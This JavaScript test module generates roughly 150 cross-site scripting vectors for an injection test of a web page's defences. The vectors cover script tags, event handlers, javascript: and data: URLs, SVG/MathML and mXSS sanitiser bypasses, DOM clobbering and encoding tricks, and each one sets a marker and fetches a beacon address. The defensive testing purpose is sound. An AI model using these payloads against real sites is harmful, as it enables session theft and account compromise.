// Script-injection vectors for the whole-program injection test, written for this program
// from the published categories of cross-site scripting tricks:
//   - the OWASP "XSS Filter Evasion" cheat sheet (script elements, event handlers, encoded
//     and split `javascript:` URLs, attribute and CSS breakouts, embedded tabs and newlines);
//   - the PortSwigger "Cross-site scripting cheat sheet" (event handlers that fire without a
//     user, autofocus tricks, SVG animation, `data:` documents, DOM clobbering);
//   - "mXSS Attacks: Attacking well-secured Web-Applications by using innerHTML Mutations"
//     (Heiderich, Schwenk, Frosch, Magazinius, Yang; CCS 2013) and the later sanitiser
//     bypasses in its line: markup that changes meaning when it is parsed, serialised and
//     parsed again (raw-text elements, noscript flips, namespace confusion between HTML,
//     SVG and MathML, entity decoding in legacy elements).
// No vector is copied from those sources; each is our own instance of a category.
//
// Every vector tries to announce itself in three ways, so that any one that runs or
// injects markup is seen whichever wall stops the rest:
//   $J  script that sets `window.__xss` to the vector's number and fetches $U;
//   $U  an outside beacon address (refused by the page's policy: a violation report);
//   $S  a beacon path on the page's own origin (allowed by the policy: a resource entry).
// Clobbering vectors name an element `__xss`, which would also make `window.__xss` exist.

export const CATEGORIES = {
  script: 'script elements',
  handler: 'event-handler attributes',
  jsurl: 'javascript: URLs',
  dataurl: 'data: URLs',
  svg: 'SVG tricks',
  mathml: 'MathML tricks',
  css: 'CSS breakouts',
  attr: 'attribute and context breakouts',
  mxss: 'mutation-based (mXSS)',
  clobber: 'DOM clobbering',
  encoding: 'encodings and look-alikes',
};

// [category, template]
const TEMPLATES = [
  // Script elements, whole, split, unterminated and in other closing contexts.
  ['script', '<script>$J</script>'],
  ['script', '<SCRIPT SRC=$U></SCRIPT>'],
  ['script', '<script src="$S"></script>'],
  ['script', '<scr<script>ipt>$J</scr</script>ipt>'],
  ['script', '<script/x src="$U"></script>'],
  ['script', '<script type="module">$J</script>'],
  ['script', '<script>$J</script'],
  ['script', '<<script>$J//<</script>'],
  ['script', '<script\ntype="text/javascript">$J</script>'],
  ['script', '</title><script>$J</script>'],
  ['script', '</textarea><script>$J</script>'],
  ['script', '</script><script>$J</script>'],
  ['script', '<script>document.write(`<img src=$U>`)</script>'],
  ['script', '<script defer src="$S"></script>'],
  ['script', '<script>/*</script><script>*/$J</script>'],
  // Event handlers that fire without the user.
  ['handler', '<img src=x onerror=$J>'],
  ['handler', '<IMG SRC="$U" oNeRrOr="$J">'],
  ['handler', '<img/src/onerror=$J>'],
  ['handler', '<img src=x onerror\n=$J>'],
  ['handler', '<img src=x:y onerror\t=$J//'],
  ['handler', '<img src="$S" onload="$J">'],
  ['handler', '<body onload=$J>'],
  ['handler', '<body onpageshow=$J>'],
  ['handler', '<input autofocus onfocus=$J>'],
  ['handler', '<select autofocus onfocus=$J></select>'],
  ['handler', '<textarea autofocus onfocus=$J></textarea>'],
  ['handler', '<a href=# autofocus onfocus=$J>x</a>'],
  ['handler', '<div tabindex=1 autofocus onfocusin=$J>x</div>'],
  ['handler', '<details open ontoggle=$J><summary>x</summary></details>'],
  ['handler', '<video><source onerror=$J></video>'],
  ['handler', '<audio src=x onerror=$J></audio>'],
  ['handler', '<iframe onload=$J></iframe>'],
  ['handler', '<object data=x onerror=$J></object>'],
  ['handler', '<marquee onstart=$J>x</marquee>'],
  ['handler', '<div onmouseover=$J style="position:fixed;inset:0">x</div>'],
  ['handler', '<image src=x onerror=$J>'],
  ['handler', '<img src=x onerror=eval(atob(`$B`))>'],
  ['handler', '<style>@keyframes k{}</style><div style="animation-name:k" onanimationstart=$J>x</div>'],
  ['handler', '<link rel=stylesheet href=$U onload=$J onerror=$J>'],
  // javascript: addresses, raw (for fields that become links) and inside markup.
  ['jsurl', 'javascript:$J'],
  ['jsurl', 'JaVaScRiPt:$J'],
  ['jsurl', ' \tjavascript:$J'],
  ['jsurl', 'java\tscript:$J'],
  ['jsurl', 'javascript://x%0a$J'],
  ['jsurl', '&#106;avascript:$J'],
  ['jsurl', '<a href="javascript:$J">link</a>'],
  ['jsurl', '<a href="&#x6A;avascript&colon;$J">link</a>'],
  ['jsurl', '<a href="jav&#x09;ascript:$J">link</a>'],
  ['jsurl', '<a href=" javascript:$J">link</a>'],
  ['jsurl', '<iframe src="javascript:$J"></iframe>'],
  ['jsurl', '<form action="javascript:$J"><button>go</button></form>'],
  ['jsurl', '<button formaction="javascript:$J">go</button>'],
  ['jsurl', '<object data="javascript:$J"></object>'],
  ['jsurl', '<embed src="javascript:$J">'],
  ['jsurl', '<base href="javascript:$J//"><a href="x">link</a>'],
  // data: documents and images.
  ['dataurl', 'data:text/html,<script>top.__xss=$N</script>'],
  ['dataurl', 'data:text/html;base64,$H'],
  ['dataurl', '<iframe src="data:text/html,<script>top.__xss=$N;fetch(`$U`)</script>"></iframe>'],
  ['dataurl', '<object data="data:text/html;base64,$H"></object>'],
  ['dataurl', '<embed src="data:image/svg+xml;base64,$G">'],
  ['dataurl', '<a href="data:text/html,<script>$J</script>">link</a>'],
  ['dataurl', '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22$J%22/>">'],
  ['dataurl', '<script src="data:text/javascript,$J"></script>'],
  ['dataurl', '<img src="data:image/png;base64,AAAA" onerror="$J">'],
  ['dataurl', '<link rel=stylesheet href="data:text/css,*{background:url($U)}">'],
  // SVG.
  ['svg', '<svg onload=$J>'],
  ['svg', '<svg><script>$J</script></svg>'],
  ['svg', '<svg><script href="$S"/></svg>'],
  ['svg', '<svg><animate onbegin=$J attributeName=x dur=1s /></svg>'],
  ['svg', '<svg><set attributeName=onload to=$J /></svg>'],
  ['svg', '<svg><a><animate attributeName=href values=javascript:$J /><text x=9 y=9>x</text></a></svg>'],
  ['svg', '<svg><foreignObject><img src=x onerror=$J></foreignObject></svg>'],
  ['svg', '<svg><image href="$U" onerror="$J"/></svg>'],
  ['svg', '<svg><desc><img src=x onerror=$J></desc></svg>'],
  ['svg', '<svg><use href="data:image/svg+xml;base64,$G#x"/></svg>'],
  // MathML.
  ['mathml', '<math><mi xlink:href="javascript:$J">x</mi></math>'],
  ['mathml', '<math><maction actiontype=statusline xlink:href=javascript:$J>x</maction></math>'],
  ['mathml', '<math><annotation-xml encoding="text/html"><img src=x onerror=$J></annotation-xml></math>'],
  ['mathml', '<math><mtext><table><mglyph><style><img src=x onerror=$J>'],
  ['mathml', '<math><a href="javascript:$J">x</a></math>'],
  // CSS.
  ['css', '<style>@import "$U";</style>'],
  ['css', '<style>*{background:url($U)}</style>'],
  ['css', '<div style="background:url($U)">x</div>'],
  ['css', '<div style="background-image:url(javascript:$J)">x</div>'],
  ['css', '<div style="width:expression($J)">x</div>'],
  ['css', '<style>@font-face{font-family:q;src:url($U)}body{font-family:q}</style>'],
  ['css', 'x{}</style><img src=x onerror=$J>'],
  ['css', '";background:url($U);x:"'],
  ['css', '<link rel=stylesheet href="$U">'],
  ['css', '<div style="position:fixed;inset:0;z-index:2147483647;background:red">overlay</div>'],
  // Attribute and context breakouts.
  ['attr', '" onmouseover="$J'],
  ['attr', '"><img src=x onerror=$J>'],
  ['attr', "'><img src=x onerror=$J>"],
  ['attr', '`><img src=x onerror=$J>'],
  ['attr', '" autofocus onfocus="$J" x="'],
  ['attr', '"/><svg onload=$J>'],
  ['attr', '--><img src=x onerror=$J>'],
  ['attr', ']]><img src=x onerror=$J>'],
  ['attr', "';$J;//"],
  ['attr', '";$J;//'],
  ['attr', '${$J}'],
  ['attr', "{{constructor.constructor('$J')()}}"],
  // Mutation-based: markup that changes meaning on a parse, serialise, parse round trip.
  ['mxss', '<noscript><p title="</noscript><img src=x onerror=$J>"></noscript>'],
  ['mxss', '<noembed><img title="</noembed><img src=x onerror=$J>"></noembed>'],
  ['mxss', '<noframes><img title="</noframes><img src=x onerror=$J>"></noframes>'],
  ['mxss', '<iframe><img title="</iframe><img src=x onerror=$J>"></iframe>'],
  ['mxss', '<xmp><img title="</xmp><img src=x onerror=$J>"></xmp>'],
  ['mxss', '<textarea><img title="</textarea><img src=x onerror=$J>"></textarea>'],
  ['mxss', '<title><img title="</title><img src=x onerror=$J>"></title>'],
  ['mxss', '<style><img title="</style><img src=x onerror=$J>"></style>'],
  ['mxss', '<svg></p><style><a id="</style><img src=1 onerror=$J>">'],
  ['mxss', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=$J>'],
  ['mxss', '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=$J>"></style></mtext></svg></mglyph></h1></mtext></math>'],
  ['mxss', '<listing>&lt;img src=x onerror=$J&gt;</listing>'],
  ['mxss', '<svg><![CDATA[><img src=x onerror=$J>]]></svg>'],
  ['mxss', '<!--><img src=x onerror=$J>-->'],
  ['mxss', '<? ><img src=x onerror=$J>'],
  ['mxss', '<select><template><style><img src=x onerror=$J></style></template></select>'],
  ['mxss', '<table><a title="</table><img src=x onerror=$J>">'],
  ['mxss', '<img src="x` `onerror=$J>'],
  ['mxss', '<a href="x&#10;javascript:$J">link</a>'],
  // DOM clobbering: names and ids that would shadow globals and the page's own elements.
  ['clobber', '<img name=__xss src="$S">'],
  ['clobber', '<a id=__xss href="$S">x</a>'],
  ['clobber', '<form id=__xss><input name=attributes></form>'],
  ['clobber', '<iframe name=__xss></iframe>'],
  ['clobber', '<embed name=__xss>'],
  ['clobber', '<a id=DOMPurify><a id=DOMPurify name=sanitize href="cid:__xss">'],
  ['clobber', '<img id=news-modal-content name=__xss>'],
  ['clobber', '<form id=alert-tbody name=__xss></form>'],
  ['clobber', '<img name=getElementById><img name=__xss>'],
  // Encodings and look-alikes: harmless unless something decodes or folds them.
  ['encoding', '&lt;script&gt;$J&lt;/script&gt;'],
  ['encoding', '%3Cscript%3E$J%3C/script%3E'],
  ['encoding', '%253Cimg%2520src%253Dx%2520onerror%253D$J%253E'],
  ['encoding', '\uFF1Cscript\uFF1E$J\uFF1C/script\uFF1E'],
  ['encoding', '<\u017Fcript>$J</\u017Fcript>'],
  ['encoding', '+ADw-script+AD4-$J+ADw-/script+AD4-'],
  ['encoding', '\u2028<img src=x onerror=$J>\u2029'],
  ['encoding', '\uFEFF<svg onload=$J>'],
  ['encoding', '\u202E>tpircs/<$J>tpircs<'],
  ['encoding', '\\u003cimg src=x onerror=$J\\u003e'],
];

// The vectors made concrete: `beacon` is the outside beacon's base address (no slash at
// the end). Each vector is { id, category, text }.
export function makeVectors(beacon) {
  return TEMPLATES.map(([category, template], index) => {
    const id = index + 1;
    const outside = `${beacon}/b/${id}`;
    const script = `window.__xss=${id};fetch(\`${outside}\`)`;
    const html = `<script>top.__xss=${id};fetch(\`${outside}\`)</script>`;
    const svg = `<svg xmlns="http://www.w3.org/2000/svg" id="x" onload="${script.replaceAll('"', '&quot;')}"><image href="x" onerror="${script}"/></svg>`;
    const text = template
      .replaceAll('$J', script)
      .replaceAll('$U', outside)
      .replaceAll('$S', `/beacon/${id}`)
      .replaceAll('$N', String(id))
      .replaceAll('$B', Buffer.from(script).toString('base64'))
      .replaceAll('$H', Buffer.from(html).toString('base64'))
      .replaceAll('$G', Buffer.from(svg).toString('base64'));
    return { id, category, text };
  });
}
